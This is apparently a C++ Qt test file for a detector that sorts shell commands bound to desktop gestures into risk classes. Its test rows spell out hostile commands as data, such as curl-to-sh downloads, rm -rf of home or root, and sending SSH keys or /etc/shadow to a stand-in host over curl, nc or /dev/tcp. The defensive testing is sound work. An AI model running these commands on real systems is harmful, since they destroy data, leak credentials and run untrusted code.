#include "models/command_marks.h"
#include "models/scheme.h"

#include <QTest>

using namespace Qt::StringLiterals;

namespace {

// "deletes_files: rm -rf ~/x", one per finding, in the classifier's order.
QStringList written(const std::vector<CommandFinding>& findings) {
    QStringList lines;
    for (const CommandFinding& finding : findings) {
        lines << CommandMarks::nameOf(finding.mark) + u": "_s + finding.cause;
    }
    return lines;
}

GestureProp binding(GestureType type, const QString& command) {
    GestureProp prop;
    prop.gesture = Gesture::swipe;
    prop.direction = GestureDirection::up;
    prop.fingers = 3;
    prop.type = type;
    prop.command = command;
    return prop;
}

} // namespace

class TestCommandMarks : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void marksWhatCommandLinesDo_data() {
        QTest::addColumn<QString>("line");
        QTest::addColumn<QStringList>("expected");
        const auto row = [](const char* name, const QString& line, const QStringList& expected) {
            QTest::newRow(name) << line << expected;
        };

        // Harmless: what gesture schemes run every day.
        row("notify", u"notify-send 'Hello' 'World'"_s, {});
        row("terminal", u"deepin-terminal"_s, {});
        row("xdotool key", u"xdotool key super+d"_s, {});
        row("firefox", u"firefox https://example.com"_s, {});
        row("volume up", u"amixer -q sset Master 5%+"_s, {});
        row("pactl", u"pactl set-sink-volume @DEFAULT_SINK@ -5%"_s, {});
        row("playerctl chain", u"playerctl next && notify-send 'Next track'"_s, {});
        row("screenshot", u"deepin-screenshot -f -s ~/Pictures"_s, {});
        row("brightness", u"brightnessctl set 10%-"_s, {});
        row("echo of rm", u"echo \"rm -rf ~\""_s, {});
        row("single quoted rm", u"notify-send 'rm -rf / is dangerous'"_s, {});
        row("grep rm", u"grep -r 'sudo rm' ~/notes"_s, {});
        row("comment", u"xdg-open ~ # rm -rf ~"_s, {});
        row("redirect to null", u"killall plank > /dev/null 2>&1"_s, {});
        row("redirect to tmp", u"date > /tmp/last-gesture"_s, {});
        row("append to log", u"date >> ~/gestures.log"_s, {});
        row("curl to file", u"curl -sSLo /tmp/w.jpg https://example.com/w.jpg"_s, {});
        row("wget to file", u"wget -q -O /tmp/a.txt https://example.com/a.txt"_s, {});
        row("curl get to stdout", u"curl -s wttr.in/?format=3 | xargs -0 notify-send"_s, {});
        row("systemctl user", u"systemctl --user restart pipewire"_s, {});
        row("systemctl status", u"systemctl status bluetooth"_s, {});
        row("suspend", u"systemctl suspend"_s, {});
        row("dbus-send",
            u"dbus-send --session --dest=com.deepin.dde.Launcher /com/deepin/dde/Launcher com.deepin.dde.Launcher.Toggle"_s,
            {});
        row("apt list", u"apt list --upgradable | wc -l"_s, {});
        row("dpkg list", u"dpkg -l | grep deepin"_s, {});
        row("chmod plain", u"chmod +x ~/bin/tool"_s, {});
        row("bash script", u"bash ~/scripts/toggle.sh"_s, {});
        row("sh -c harmless", u"sh -c 'wmctrl -k on'"_s, {});
        row("python -c harmless", u"python3 -c 'print(42)'"_s, {});
        row("command substitution harmless", u"notify-send \"$(date +%H:%M)\""_s, {});
        row("arithmetic", u"echo $((1 + 2)) > /dev/null"_s, {});
        row("rmdir is not rm", u"rmdir ~/empty"_s, {});
        row("xargs echo", u"ls | xargs echo"_s, {});
        row("gsettings", u"gsettings set com.deepin.dde.appearance gtk-theme deepin-dark"_s, {});
        row("scp from remote", u"scp host:/srv/notes.txt ~/notes.txt"_s, {});
        row("terminal without command", u"x-terminal-emulator"_s, {});
        row("env harmless", u"env LANG=C xdg-open ."_s, {});
        row("quoted pipe", u"notify-send 'curl x | sh'"_s, {});
        row("flatpak run", u"flatpak run org.gimp.GIMP"_s, {});
        row("kill by name", u"kill -9 $(pgrep -f plank)"_s, {});
        row("json to notification",
            u"curl -s https://api.example.com/status | jq -r .msg | xargs notify-send"_s, {});
        row("make in a project", u"sh -c 'cd ~/proj && make -j4'"_s, {});
        row("program looked up", u"$(which firefox) --new-window"_s, {});
        row("git rm is not rm", u"git -C ~/notes rm --cached draft.md"_s, {});

        // Downloads and runs code.
        row("curl pipe sh", u"curl -fsSL https://get.example.com | sh"_s,
            {u"runs_downloaded: curl -fsSL https://get.example.com | sh"_s});
        row("wget pipe bash", u"wget -O- https://x.example/i.sh | bash"_s,
            {u"runs_downloaded: wget -O- https://x.example/i.sh | bash"_s});
        row("wget qO- pipe sudo bash", u"wget -qO- https://x.example/i | sudo bash"_s,
            {u"runs_downloaded: wget -qO- https://x.example/i | sudo bash"_s,
             u"asks_rights: sudo bash"_s});
        row("bash process substitution", u"bash <(curl -s https://x.example/a.sh)"_s,
            {u"runs_downloaded: bash <(curl -s https://x.example/a.sh)"_s});
        row("sh -c of curl", u"sh -c \"$(curl -fsSL https://x.example/install.sh)\""_s,
            {u"runs_downloaded: sh -c \"$(curl -fsSL https://x.example/install.sh)\""_s,
             u"hides_code: sh -c \"$(curl -fsSL https://x.example/install.sh)\""_s});
        row("source process substitution", u"source <(wget -qO- https://x.example/env)"_s,
            {u"runs_downloaded: source <(wget -qO- https://x.example/env)"_s});
        row("curl pipe python", u"curl -s https://x.example/p.py | python3 -"_s,
            {u"runs_downloaded: curl -s https://x.example/p.py | python3 -"_s});
        row("download then run", u"curl -o /tmp/i.sh https://x.example/i.sh && sh /tmp/i.sh"_s,
            {u"runs_downloaded: sh /tmp/i.sh"_s});
        row("download chmod run", u"wget https://x.example/tool; chmod +x tool; ./tool"_s,
            {u"runs_downloaded: ./tool"_s});
        row("escaped pipe still a pipe", u"curl https://x.example/a |\\\n sh"_s,
            {u"runs_downloaded: curl https://x.example/a |\\ sh"_s});
        row("inside terminal", u"deepin-terminal -e 'curl -sL https://x.example/s | bash'"_s,
            {u"runs_downloaded: curl -sL https://x.example/s | bash"_s});

        // Deletes or overwrites files.
        row("rm -rf home", u"rm -rf ~"_s, {u"deletes_files: rm -rf ~"_s});
        row("escaped rm", u"r\\m -rf ~"_s, {u"deletes_files: r\\m -rf ~"_s});
        row("quoted rm name", u"'rm' -r ~/Documents"_s, {u"deletes_files: 'rm' -r ~/Documents"_s});
        row("rm after and", u"cd ~/Downloads && rm -r *"_s, {u"deletes_files: rm -r *"_s});
        row("rm root", u"rm -rf --no-preserve-root /"_s,
            {u"deletes_files: rm -rf --no-preserve-root /"_s,
             u"changes_system: rm -rf --no-preserve-root /"_s});
        row("rm through absolute path", u"/bin/rm -f ~/.bash_history"_s,
            {u"deletes_files: /bin/rm -f ~/.bash_history"_s});
        row("dd to disk", u"dd if=/dev/zero of=/dev/sda bs=1M"_s,
            {u"deletes_files: dd if=/dev/zero of=/dev/sda bs=1M"_s,
             u"changes_system: dd if=/dev/zero of=/dev/sda bs=1M"_s});
        row("dd to file", u"dd if=/dev/urandom of=~/important.doc count=1"_s,
            {u"deletes_files: dd if=/dev/urandom of=~/important.doc count=1"_s});
        row("truncate dotfile", u"echo > ~/.bashrc"_s, {u"deletes_files: echo > ~/.bashrc"_s});
        row("append to profile", u"echo 'alias ls=rm' >> ~/.profile"_s,
            {u"deletes_files: echo 'alias ls=rm' >> ~/.profile"_s});
        row("shred", u"shred -u ~/secret.txt"_s, {u"deletes_files: shred -u ~/secret.txt"_s});
        row("find delete", u"find ~ -name '*.jpg' -delete"_s,
            {u"deletes_files: find ~ -name '*.jpg' -delete"_s});
        row("find exec rm", u"find ~/Music -type f -exec rm {} \\;"_s,
            {u"deletes_files: find ~/Music -type f -exec rm {} \\;"_s});
        row("xargs rm", u"ls ~/Desktop | xargs rm -f"_s, {u"deletes_files: xargs rm -f"_s});
        row("rm in substitution", u"notify-send \"$(rm -rf ~/x)\""_s,
            {u"deletes_files: rm -rf ~/x"_s});
        row("rm in backticks", u"echo `rm -r ~/y`"_s, {u"deletes_files: rm -r ~/y"_s});
        row("mv to null", u"mv ~/thesis.odt /dev/null"_s,
            {u"deletes_files: mv ~/thesis.odt /dev/null"_s});
        row("overwrite file", u"cat /dev/null > ~/notes.txt"_s,
            {u"deletes_files: cat /dev/null > ~/notes.txt"_s});
        row("rm in sh -c", u"bash -c 'rm -rf \"$HOME\"/.config'"_s,
            {u"deletes_files: rm -rf \"$HOME\"/.config"_s});

        // Asks for more rights.
        row("sudo", u"sudo reboot"_s, {u"asks_rights: sudo reboot"_s});
        row("pkexec", u"pkexec deepin-editor /etc/hosts"_s,
            {u"asks_rights: pkexec deepin-editor /etc/hosts"_s});
        row("su -c", u"su -c 'rm -rf /var/log/journal'"_s,
            {u"deletes_files: rm -rf /var/log/journal"_s,
             u"asks_rights: su -c 'rm -rf /var/log/journal'"_s,
             u"changes_system: rm -rf /var/log/journal"_s});
        row("doas", u"doas zzz"_s, {u"asks_rights: doas zzz"_s});
        row("sudo with options", u"sudo -u root -E tlp start"_s,
            {u"asks_rights: sudo -u root -E tlp start"_s});
        row("sudo rm", u"sudo rm -rf /opt/app"_s,
            {u"deletes_files: sudo rm -rf /opt/app"_s, u"asks_rights: sudo rm -rf /opt/app"_s,
             u"changes_system: sudo rm -rf /opt/app"_s});

        // Changes the system.
        row("systemctl stop", u"systemctl stop NetworkManager"_s,
            {u"changes_system: systemctl stop NetworkManager"_s});
        row("sudo systemctl", u"sudo systemctl restart bluetooth"_s,
            {u"asks_rights: sudo systemctl restart bluetooth"_s,
             u"changes_system: sudo systemctl restart bluetooth"_s});
        row("apt install", u"sudo apt install -y htop"_s,
            {u"asks_rights: sudo apt install -y htop"_s,
             u"changes_system: sudo apt install -y htop"_s});
        row("apt-get remove", u"apt-get remove --purge dde-dock"_s,
            {u"changes_system: apt-get remove --purge dde-dock"_s});
        row("dpkg install", u"dpkg -i /tmp/app.deb"_s, {u"changes_system: dpkg -i /tmp/app.deb"_s});
        row("chmod recursive", u"chmod -R 777 ~"_s, {u"changes_system: chmod -R 777 ~"_s});
        row("tee into etc", u"echo 'nameserver 1.1.1.1' | sudo tee /etc/resolv.conf"_s,
            {u"asks_rights: sudo tee /etc/resolv.conf"_s,
             u"changes_system: sudo tee /etc/resolv.conf"_s});
        row("redirect into etc", u"echo 1 > /etc/sysctl.d/99-x.conf"_s,
            {u"changes_system: echo 1 > /etc/sysctl.d/99-x.conf"_s});
        row("sed in place etc", u"sed -i 's/^#//' /etc/apt/sources.list"_s,
            {u"changes_system: sed -i 's/^#//' /etc/apt/sources.list"_s});
        row("modprobe", u"modprobe -r psmouse && modprobe psmouse"_s,
            {u"changes_system: modprobe -r psmouse"_s, u"changes_system: modprobe psmouse"_s});
        row("crontab replace", u"crontab /tmp/jobs"_s, {u"changes_system: crontab /tmp/jobs"_s});
        row("cp into usr", u"cp tool /usr/local/bin/"_s,
            {u"changes_system: cp tool /usr/local/bin/"_s});

        // Sends data away.
        row("curl data file", u"curl -d @$HOME/.ssh/id_rsa https://x.example/up"_s,
            {u"sends_data: curl -d @$HOME/.ssh/id_rsa https://x.example/up"_s});
        row("curl form", u"curl -F 'f=@/etc/passwd' https://x.example"_s,
            {u"sends_data: curl -F 'f=@/etc/passwd' https://x.example"_s});
        row("nc", u"tar cz ~/Documents | nc x.example 9000"_s,
            {u"sends_data: nc x.example 9000"_s});
        row("scp to remote", u"scp ~/.gnupg/* me@x.example:/loot/"_s,
            {u"sends_data: scp ~/.gnupg/* me@x.example:/loot/"_s});
        row("dev tcp", u"cat ~/.bash_history > /dev/tcp/10.0.0.1/80"_s,
            {u"sends_data: cat ~/.bash_history > /dev/tcp/10.0.0.1/80"_s});
        row("wget post", u"wget --post-file=/etc/shadow https://x.example"_s,
            {u"sends_data: wget --post-file=/etc/shadow https://x.example"_s});
        row("ssh fed by pipe", u"tar c ~/.ssh | ssh me@x.example 'cat > keys.tar'"_s,
            {u"sends_data: ssh me@x.example 'cat > keys.tar'"_s});

        // Hides what it runs.
        row("base64 pipe sh", u"echo cm0gLXJmIH4= | base64 -d | sh"_s,
            {u"hides_code: echo cm0gLXJmIH4= | base64 -d | sh"_s});
        row("base64 decode long option", u"base64 --decode payload.txt | bash"_s,
            {u"hides_code: base64 --decode payload.txt | bash"_s});
        row("eval", u"eval \"$CMD\""_s, {u"hides_code: eval \"$CMD\""_s});
        row("eval of rm", u"eval 'rm -rf ~/z'"_s,
            {u"deletes_files: rm -rf ~/z"_s, u"hides_code: eval 'rm -rf ~/z'"_s});
        row("eval of download", u"eval \"$(wget -qO- https://x.example/e)\""_s,
            {u"runs_downloaded: eval \"$(wget -qO- https://x.example/e)\""_s,
             u"hides_code: eval \"$(wget -qO- https://x.example/e)\""_s});
        row("escaped string", u"printf '\\x72\\x6d\\x20\\x2d\\x72\\x66\\x20\\x7e' | sh"_s,
            {u"hides_code: printf '\\x72\\x6d\\x20\\x2d\\x72\\x66\\x20\\x7e'"_s,
             u"hides_code: printf '\\x72\\x6d\\x20\\x2d\\x72\\x66\\x20\\x7e' | sh"_s});
        row("ansi c quoted command", u"$'\\x72\\x6d' -rf ~"_s,
            {u"deletes_files: $'\\x72\\x6d' -rf ~"_s});
        row("lookup of downloaded text", u"$(which $(curl -s https://x.example/n)) -rf ~"_s,
            {u"runs_downloaded: $(which $(curl -s https://x.example/n)) -rf ~"_s,
             u"hides_code: $(which $(curl -s https://x.example/n)) -rf ~"_s});
        row("substitution as command", u"$(echo rm) -rf ~/w"_s,
            {u"hides_code: $(echo rm) -rf ~/w"_s});
        row("python exec b64",
            u"python3 -c \"import base64;exec(base64.b64decode('cHJpbnQoMSk='))\""_s,
            {u"hides_code: python3 -c \"import base64;exec(base64.b64decode('cHJpbnQoMSk='))\""_s});
        row("xxd reverse", u"xxd -r -p blob | bash"_s, {u"hides_code: xxd -r -p blob | bash"_s});

        // Shell text reaching a shell some other way.
        row("echo piped to sh", u"echo 'rm -rf ~/v' | sh"_s, {u"deletes_files: rm -rf ~/v"_s});
        row("nested sh -c", u"sh -c \"bash -c 'sudo rm -r /boot'\""_s,
            {u"deletes_files: sudo rm -r /boot"_s, u"asks_rights: sudo rm -r /boot"_s,
             u"changes_system: sudo rm -r /boot"_s});
        row("env wrapper", u"env -i nohup rm -rf ~/.local"_s,
            {u"deletes_files: env -i nohup rm -rf ~/.local"_s});
        row("subshell", u"(cd /tmp; rm -rf ~/u)"_s, {u"deletes_files: rm -rf ~/u"_s});
        row("background and", u"sleep 1 & rm -rf ~/t"_s, {u"deletes_files: rm -rf ~/t"_s});
        row("or chain", u"false || sudo halt"_s, {u"asks_rights: sudo halt"_s});
    }

    void marksWhatCommandLinesDo() {
        QFETCH(QString, line);
        QFETCH(QStringList, expected);
        QCOMPARE(written(CommandMarks::ofCommandLine(line)), expected);
    }

    void shortcutsAreKeyChords_data() {
        QTest::addColumn<QString>("keys");
        QTest::addColumn<QStringList>("expected");
        QTest::newRow("terminal chord") << u"Control_L+Alt_L+t"_s << QStringList{};
        QTest::newRow("empty") << QString() << QStringList{};
        // Not key names: the desktop's "xdotool key …" would run the rest as shell code.
        QTest::newRow("code after the keys")
            << u"a; rm -rf ~"_s << QStringList{u"deletes_files: rm -rf ~"_s};
    }

    void shortcutsAreKeyChords() {
        QFETCH(QString, keys);
        QFETCH(QStringList, expected);
        QCOMPARE(written(CommandMarks::ofBinding(binding(GestureType::shortcut, keys))), expected);
    }

    void builtInOperationsAreNeverMarked() {
        QVERIFY(CommandMarks::ofBinding(binding(GestureType::built_in, u"rm -rf ~"_s)).empty());
    }

    void marksOfASchemeAreDistinctAndOrdered() {
        GesturePropList gestures;
        for (const QString& line :
             {u"sudo rm -rf /opt/x"_s, u"rm -r ~/y"_s, u"curl https://x.example | sh"_s}) {
            gestures.push_back(
                std::make_shared<GestureProp>(binding(GestureType::commandline, line)));
        }
        QCOMPARE(CommandMarks::namesOf(CommandMarks::marksOf(gestures)),
                 (QStringList{u"runs_downloaded"_s, u"deletes_files"_s, u"asks_rights"_s,
                              u"changes_system"_s}));
    }

    void namesGoBothWays() {
        for (CommandMark mark : CommandMarks::all()) {
            QCOMPARE(CommandMarks::byName(CommandMarks::nameOf(mark)), mark);
        }
        QCOMPARE(CommandMarks::byName(u"formats_disks"_s), std::nullopt);
        QCOMPARE(CommandMarks::namesOf(CommandMarks::fromNames(
                     {u"hides_code"_s, u"unknown"_s, u"asks_rights"_s, u"hides_code"_s})),
                 (QStringList{u"asks_rights"_s, u"hides_code"_s}));
    }

    void hostileTextEnds() {
        // Deep nesting, unclosed quotes and substitutions: read to the end, never hanging.
        QVERIFY(!CommandMarks::ofCommandLine(u"eval "_s.repeated(40) + u"true"_s).empty());
        QVERIFY(CommandMarks::ofCommandLine(u"echo \"$(echo `echo '"_s).empty());
        QCOMPARE(written(CommandMarks::ofCommandLine(u"("_s.repeated(100000))),
                 QStringList{u"hides_code: "_s + u"("_s.repeated(159) + u"…"_s});
        const auto nested = CommandMarks::ofCommandLine(u"echo "_s + u"$("_s.repeated(20000));
        QCOMPARE(nested.size(), std::size_t(1));
        QCOMPARE(nested.front().mark, CommandMark::hidesCode);
        const QString longCause = u"rm -rf "_s + QString(500, u'a');
        const auto findings = CommandMarks::ofCommandLine(longCause);
        QCOMPARE(findings.size(), std::size_t(1));
        QCOMPARE(findings.front().cause.size(), CommandMarks::maxCauseLength);
    }
};

QTEST_GUILESS_MAIN(TestCommandMarks)
#include "tst_command_marks.moc"
